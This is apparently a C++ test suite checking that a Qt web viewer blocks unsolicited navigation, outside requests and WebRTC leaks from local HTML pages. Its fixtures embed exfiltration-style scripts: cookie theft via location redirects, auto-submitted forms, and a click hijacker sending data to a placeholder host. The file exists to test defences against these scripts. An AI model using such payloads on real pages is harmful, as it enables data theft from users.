// The web view over real pages: it loads and runs the page, hands front-end dataset links to the deep-link
// handler, sends outside links out, and lets no other request through. Skips where the engine cannot start
// (no usable graphics on the machine).
#include <QDir>
#include <QFile>
#include <QNetworkDatagram>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineProfile>

#include <gtest/gtest.h>

#include "core/globals.h"
#include "support/run_task.h"
#include "webviewers/web_viewer_widget.h"

namespace sondrix::webviewers {
namespace {

using sondrix::testing::waitUntil;

// Each test gets its own folder and two records of what left the view: dataset links in
// `deepLinks`, outside addresses in `opened`. Most tests act on a page and then compare these
// lists, where an empty list means that nothing got out.
class HtmlFileWebViewTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        setWebLinkHandlers({[this](const QString& link) { deepLinks << link; },
                            [this](const QUrl& url) {
                                opened << url;
                                return true;
                            }});
    }
    // The handlers capture this fixture and are set outside it, so they have to be replaced before
    // it is destroyed.
    void TearDown() override { setWebLinkHandlers({}); }

    QString write(const char* name, const QByteArray& content)
    {
        const QString path = dir.filePath(QString::fromLatin1(name));
        QFile f(path);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        // The file is closed when `f` goes out of scope on return, so the content is on disk
        // before a view loads the path.
        f.write(content);
        return path;
    }

    // The view once its page finished; null (and the test skipped) when the engine never answers.
    std::unique_ptr<HtmlFileWebView> open(const QString& path)
    {
        auto view = std::make_unique<HtmlFileWebView>(path);
        view->resize(640, 480);
        view->show();
        if (!waitUntil([&] { return !view->isLoading(); }, std::chrono::seconds(30))) {
            return nullptr;
        }
        return view;
    }

    // A real click of the user on the element with `id`, as the engine's input widget receives it.
    void click(HtmlFileWebView& view, const QString& id)
    {
        // The script returns the centre of the element in page coordinates, which serve directly
        // as widget coordinates. That holds while the page is neither zoomed nor scrolled, so
        // clicked elements should be near the top of small pages.
        const QVariantList box =
            run(view, QStringLiteral("(() => { const r = document.getElementById('%1').getBoundingClientRect();"
                                     " return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                          .arg(id))
                .toList();
        // Inside this helper an ASSERT leaves just the helper; the calling test carries on and
        // fails at its own wait.
        ASSERT_EQ(box.size(), 2);
        // The widget that takes input may appear later than the end of loading, so it is waited
        // for.
        ASSERT_TRUE(waitUntil([&] { return view.inputWidget() != nullptr; }));
        // The click goes through the widget's mouse events. A click() called from script would not
        // count as an act of the user, and that difference is what the navigation tests depend on.
        QTest::mouseClick(view.inputWidget(), Qt::LeftButton, {},
                          QPointF(box[0].toDouble(), box[1].toDouble()).toPoint());
    }

    // The engine answers through a callback, so events are run until the value arrives. A script
    // that does not answer in time fails the test and yields an invalid QVariant, which converts
    // to an empty string, 0 or an empty list.
    QVariant run(HtmlFileWebView& view, const QString& script)
    {
        std::optional<QVariant> result;
        view.page()->runJavaScript(script, [&](const QVariant& v) { result = v; });
        EXPECT_TRUE(waitUntil([&] { return result.has_value(); }));
        return result.value_or(QVariant());
    }

    QTemporaryDir dir;
    QStringList deepLinks;
    QList<QUrl> opened;
};

// A macro and not a function, because GTEST_SKIP returns from the function it stands in and has to
// end the test itself. It declares `view`, so a second use needs its own scope.
#define OPEN_OR_SKIP(view, path)                                          \
    auto view = open(path);                                               \
    if (!view) {                                                          \
        GTEST_SKIP() << "the web engine does not render on this machine"; \
    }

TEST_F(HtmlFileWebViewTest, RunsThePageAndRoutesTheLinksTheUserClicks)
{
    // The three links cover the three outcomes of a click: the dataset link goes to the deep-link
    // handler, the outside link goes to the opener, and the file link goes nowhere. The script
    // changes the title, which proves that the page's code ran.
    const QByteArray page =
        "<html><head><title>t</title></head><body>"
        "<script>document.title = 'ran';</script>"
        "<p><a id='ds' href='" +
        core::datasetWebLink(QStringLiteral("ab-cd")).toUtf8() +
        "?x=1'>dataset</a></p>"
        "<p><a id='out' href='https://elsewhere.example/page'>out</a></p>"
        "<p><a id='file' href='file:///etc/hostname'>file</a></p>"
        "</body></html>";
    OPEN_OR_SKIP(view, write("page.html", page));
    EXPECT_EQ(run(*view, QStringLiteral("document.title")).toString(), QStringLiteral("ran"));
    const QUrl before = view->page()->url();

    click(*view, QStringLiteral("ds"));
    ASSERT_TRUE(waitUntil([&] { return !deepLinks.isEmpty(); }));
    // The web link is turned into the application's own scheme, and its query "?x=1" is dropped on
    // the way.
    EXPECT_EQ(deepLinks, QStringList{QStringLiteral("sondrix:/dataset/abcd")});

    click(*view, QStringLiteral("out"));
    ASSERT_TRUE(waitUntil([&] { return !opened.isEmpty(); }));
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://elsewhere.example/page"))});

    click(*view, QStringLiteral("file"));
    sondrix::testing::processEventsFor(std::chrono::milliseconds(200));  // nothing may open or navigate
    // A refused click gives no signal to wait for, so the page address is compared with the one
    // taken before the first click. It shows that none of the three clicks moved the view, and the
    // counts show that the lists kept one entry each.
    EXPECT_EQ(view->page()->url(), before);
    EXPECT_EQ(opened.size(), 1);
    EXPECT_EQ(deepLinks.size(), 1);
}

// Every way a page can send the browser somewhere without the user: each is refused, nothing opens.
TEST_F(HtmlFileWebViewTest, APageCannotNavigateByItself)
{
    // A click on this same address reaches the deep-link handler in the test above, so its case
    // here shows that the address alone is not enough without the user's click.
    const QByteArray frontEndLink = core::datasetWebLink(QStringLiteral("ab-cd")).toUtf8();
    struct Case {
        const char* name;
        const char* file;
        QByteArray page;
    };
    // The cases differ in when they act (while loading, or on a timer after it) and in the means:
    // location, a scripted click, GET and POST forms, a meta refresh, frames and an SVG document.
    // The timers matter because a rule tied to the loading phase would miss them.
    const Case cases[] = {
        {"script setting location", "location.html",
         "<html><body><script>location.href = 'https://elsewhere.example/?d=' + "
         "encodeURIComponent(document.cookie + 'secret');</script></body></html>"},
        {"script setting location after load", "late.html",
         "<html><body onload=\"setTimeout(() => { location.assign('https://elsewhere.example/late'); }, 50)\">"
         "</body></html>"},
        {"script going to a dataset page", "dataset.html",
         "<html><body><script>location.href = '" + frontEndLink + "';</script></body></html>"},
        {"script clicking a link", "scriptclick.html",
         "<html><body><a id='a' href='https://elsewhere.example/clicked'>a</a>"
         "<script>setTimeout(() => document.getElementById('a').click(), 50);</script></body></html>"},
        {"auto-submitted form", "form.html",
         "<html><body><form id='f' method='get' action='https://elsewhere.example/collect'>"
         "<input name='d' value='secret'></form>"
         "<script>document.getElementById('f').submit();</script></body></html>"},
        {"auto-submitted post form", "post.html",
         "<html><body><form id='f' method='post' action='https://elsewhere.example/collect'>"
         "<input name='d' value='secret'></form>"
         "<script>setTimeout(() => document.getElementById('f').requestSubmit(), 50);</script></body></html>"},
        {"meta refresh", "refresh.html",
         "<html><head><meta http-equiv='refresh' content='0;url=https://elsewhere.example/refresh'></head>"
         "<body></body></html>"},
        {"iframe redirecting the page", "frame.html",
         "<html><body><iframe src=\"data:text/html,<script>top.location.href = "
         "'https://elsewhere.example/top';</script>\"></iframe></body></html>"},
        {"iframe redirecting itself", "frameself.html",
         "<html><body><iframe src=\"data:text/html,<script>location.href = "
         "'https://elsewhere.example/frame';</script>\"></iframe></body></html>"},
        {"script inside an SVG", "drawing.svg",
         "<svg xmlns='http://www.w3.org/2000/svg' width='40' height='30'><script>"
         "window.location.href = 'https://elsewhere.example/svg';</script><rect width='40' height='30'/></svg>"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Each round has a new view, so its count of refused navigations belongs to this case
        // alone. A skip here ends the whole test and not just the round.
        OPEN_OR_SKIP(view, write(c.file, c.page));
        // Each attempt reaches the view and is refused (a frame's top navigation the engine itself refuses
        // never arrives, which is as good).
        (void)waitUntil([&] { return view->refusedNavigations() > 0; }, std::chrono::seconds(3));
        sondrix::testing::processEventsFor(std::chrono::milliseconds(200));  // nothing may open
        EXPECT_TRUE(opened.isEmpty()) << opened.value(0).toString().toStdString();
        EXPECT_TRUE(deepLinks.isEmpty());
        // A case that did open something has already failed; clearing keeps its entry from failing
        // the cases after it.
        opened.clear();
        deepLinks.clear();
    }
}

// A page that keeps navigating on a timer opens nothing by itself, and one click opens at most one address.
TEST_F(HtmlFileWebViewTest, ATimerLoopOpensNothingAndAClickAtMostOnce)
{
    // The counter makes each address different, so repeated attempts cannot be taken for one and
    // the same navigation.
    const QByteArray page =
        "<html><body><p><a id='out' href='https://elsewhere.example/link'>out</a></p>"
        "<script>let n = 0; setInterval(() => { location.href = 'https://elsewhere.example/loop?' + n++; }, 50);"
        "</script></body></html>";
    OPEN_OR_SKIP(view, write("loop.html", page));
    // Ten refusals at 50 ms apart mean the loop has been running for about half a second before
    // the list is checked.
    ASSERT_TRUE(waitUntil([&] { return view->refusedNavigations() >= 10; }));
    EXPECT_TRUE(opened.isEmpty());

    click(*view, QStringLiteral("out"));
    ASSERT_TRUE(waitUntil([&] { return !opened.isEmpty(); }));
    // The count is read after the click was served, and ten more refusals are awaited. If the
    // click left a permission behind, one of these later attempts would use it and add a second
    // address to the list.
    const int refused = view->refusedNavigations();
    ASSERT_TRUE(waitUntil([&] { return view->refusedNavigations() >= refused + 10; }));
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://elsewhere.example/link"))});
}

// A click the page turns into a navigation of its own choosing (or a click beside any link) opens nothing:
// only the address of the link the user clicked may leave.
TEST_F(HtmlFileWebViewTest, AClickOpensOnlyTheLinkClicked)
{
    // The listener cancels the link's own navigation and starts another to a different address, so
    // at that moment there is a genuine click but not for the address requested. The paragraph
    // gives a click with no link at all.
    const QByteArray page =
        "<html><body><p><a id='out' href='https://elsewhere.example/link'>out</a></p>"
        "<p id='text'>some text to click</p>"
        "<script>document.addEventListener('click', (e) => { e.preventDefault();"
        " location.href = 'https://elsewhere.example/steal?d=' + document.title; });</script>"
        "</body></html>";
    OPEN_OR_SKIP(view, write("hijack.html", page));
    click(*view, QStringLiteral("out"));
    click(*view, QStringLiteral("text"));
    // Passing means that nothing arrived, so this wait runs its full two seconds, and it covers
    // both clicks at once.
    EXPECT_FALSE(waitUntil([&] { return !opened.isEmpty(); }, std::chrono::seconds(2)))
        << opened.value(0).toString().toStdString();
}

TEST_F(HtmlFileWebViewTest, NoWindowsAndNoRequestsBesideThePage)
{
    // The images ask for a file elsewhere on disk, a loopback server and a file beside the page.
    // The script stores the result of window.open() in the title, so that the test can read it.
    const QByteArray page =
        "<html><body>"
        "<img src='file:///usr/share/pixmaps/debian-logo.png'>"
        "<img src='http://127.0.0.1:9/tracker.png'>"
        "<img src='relative.png'>"
        "<script>document.title = String(window.open('https://elsewhere.example'));</script>"
        "</body></html>";
    OPEN_OR_SKIP(view, write("requests.html", page));
    // window.open() returns null when no window is made, and String(null) is the text "null".
    EXPECT_EQ(run(*view, QStringLiteral("document.title")).toString(), QStringLiteral("null"));
    // The requests are made while the page is being processed and may be counted late, hence the
    // wait.
    EXPECT_TRUE(waitUntil([&] { return view->blockedRequests() >= 2; }));
    EXPECT_TRUE(opened.isEmpty());
}

// A page that tries WebRTC against a STUN server on loopback (by address and by a host name) from itself,
// from a frame and from a blank frame it makes: nothing reaches the server and no candidate is found, so no
// STUN packet and no lookup of the name leave the machine.
QByteArray webRtcProbe(quint16 stunPort)
{
    // `seen` collects the places where a constructor was found and `candidates` the addresses
    // gathered. `done` rises once for each probe() call, whether the constructor is missing, fails
    // or works, so 2 means that the page and the blank frame are finished. The data frame has no
    // probe and reports by message alone.
    const QByteArray port = QByteArray::number(stunPort);
    return "<html><body><script>"
           "window.seen = []; window.candidates = []; window.done = 0;"
           "async function probe(w, where) {"
           "  const C = w.RTCPeerConnection || w.webkitRTCPeerConnection;"
           "  if (typeof C !== 'function') { done++; return; }"
           "  seen.push(where);"
           "  try {"
           "    const pc = new C({iceServers: [{urls: 'stun:127.0.0.1:" +
           port +
           "'},"
           "                                   {urls: 'stun:stun-probe.sondrix-test.invalid:" +
           port +
           "'}]});"
           "    pc.createDataChannel('x');"
           "    pc.onicecandidate = e => { if (e.candidate && e.candidate.candidate) "
           "candidates.push(e.candidate.candidate); };"
           "    await pc.setLocalDescription(await pc.createOffer());"
           "  } catch (e) {}"
           "  done++;"
           "}"
           "window.addEventListener('message', e => { if (e.data === 'frame-has-rtc') seen.push('data frame'); });"
           "probe(window, 'page');"
           "const blank = document.createElement('iframe'); document.body.appendChild(blank);"
           "probe(blank.contentWindow, 'blank frame');"
           "</script>"
           "<iframe src=\"data:text/html,<script>if (window.RTCPeerConnection) parent.postMessage('frame-has-rtc', "
           "'*');"
           "</script>\"></iframe>"
           "</body></html>";
}

TEST_F(HtmlFileWebViewTest, WebRtcSendsNothing)
{
    QUdpSocket stun;
    // Port 0 lets the system choose a free one, so the socket must be bound before the page is
    // built around its number.
    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
    int packets = 0;
    QObject::connect(&stun, &QUdpSocket::readyRead, [&] {
        while (stun.hasPendingDatagrams()) {
            // Each datagram has to be read, because the signal is not given again while one is
            // left waiting.
            stun.receiveDatagram();
            ++packets;
        }
    });
    OPEN_OR_SKIP(view, write("webrtc.html", webRtcProbe(stun.localPort())));
    ASSERT_TRUE(waitUntil([&] { return run(*view, QStringLiteral("done")).toInt() == 2; }));
    sondrix::testing::processEventsFor(std::chrono::seconds(2));  // no candidate or packet may follow
    const QStringList seen = run(*view, QStringLiteral("seen")).toStringList();
    // The page and the data frame must not find a constructor. The blank frame is not checked
    // here; for it, the empty candidate list and the packet count are what matter.
    EXPECT_FALSE(seen.contains(QStringLiteral("page")));
    EXPECT_FALSE(seen.contains(QStringLiteral("data frame")));
    EXPECT_EQ(run(*view, QStringLiteral("candidates")).toStringList(), QStringList());
    EXPECT_EQ(packets, 0);
}

// The engine's own switch, without the view's script: even a page that keeps the constructor gathers no
// candidate and sends nothing to the STUN server.
TEST_F(HtmlFileWebViewTest, TheEnginesWebRtcPolicyAllowsNoUdp)
{
    QUdpSocket stun;
    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
    // The profile is declared before the page because it must outlive it, and locals are destroyed
    // in reverse order.
    QWebEngineProfile profile;
    QWebEnginePage page(&profile);
    bool loaded = false;
    // Connected before the content is set, so that the end of loading cannot be missed.
    QObject::connect(&page, &QWebEnginePage::loadFinished, [&] { loaded = true; });
    page.setHtml(QString::fromUtf8(webRtcProbe(stun.localPort())));
    if (!waitUntil([&] { return loaded; }, std::chrono::seconds(30))) {
        GTEST_SKIP() << "the web engine does not render on this machine";
    }
    auto eval = [&](const QString& script) {
        std::optional<QVariant> result;
        page.runJavaScript(script, [&](const QVariant& v) { result = v; });
        EXPECT_TRUE(waitUntil([&] { return result.has_value(); }));
        return result.value_or(QVariant());
    };
    ASSERT_TRUE(waitUntil([&] { return eval(QStringLiteral("done")).toInt() == 2; }));
    // This guards the checks below: without a constructor in the page no candidate could ever
    // appear, and an empty list would say nothing about the engine's policy.
    ASSERT_TRUE(eval(QStringLiteral("seen")).toStringList().contains(QStringLiteral("page")));
    sondrix::testing::processEventsFor(std::chrono::seconds(2));  // no candidate or packet may follow
    EXPECT_EQ(eval(QStringLiteral("candidates")).toStringList(), QStringList());
    // No handler reads this socket, so a packet that arrived at any time during the test would
    // still be waiting here.
    EXPECT_FALSE(stun.hasPendingDatagrams());
}

TEST_F(HtmlFileWebViewTest, PagesOverTwoMegabytesAndSvgFilesLoad)
{
    // QWebEnginePage::setHtml() does not take content over 2 MB, so a page of 3 MB has to reach
    // the engine in another way. Reading the length of the text back shows that it came through
    // whole.
    QByteArray large = "<html><body><p id='end'>";
    large += QByteArray(3 * 1024 * 1024, 'x');
    large += "</p></body></html>";
    {
        // The inner block gives this `view` its own scope, since the macro declares the name again
        // for the SVG file.
        OPEN_OR_SKIP(view, write("large.html", large));
        EXPECT_EQ(run(*view, QStringLiteral("document.getElementById('end').textContent.length")).toInt(),
                  3 * 1024 * 1024);
    }
    const QByteArray svg =
        "<svg xmlns='http://www.w3.org/2000/svg' width='40' height='30'>"
        "<rect id='r' width='40' height='30' fill='red'/></svg>";
    OPEN_OR_SKIP(view, write("drawing.svg", svg));
    // The element is found by its id in the document, so the SVG was loaded as a document of its
    // own and scripts can run on it.
    EXPECT_EQ(run(*view, QStringLiteral("document.getElementById('r').getAttribute('fill')")).toString(),
              QStringLiteral("red"));
}

TEST_F(HtmlFileWebViewTest, AnUnreadableFileKeepsTheViewLoading)
{
    // The view is built directly because open() would wait 30 seconds for loading to end and then
    // report a missing engine. The short run of events gives a wrongly started load the chance to
    // finish.
    HtmlFileWebView view(dir.filePath(QStringLiteral("missing.html")));
    sondrix::testing::processEventsFor(std::chrono::milliseconds(100));  // no load may end
    EXPECT_TRUE(view.isLoading());
}

}  // namespace
}  // namespace sondrix::webviewers
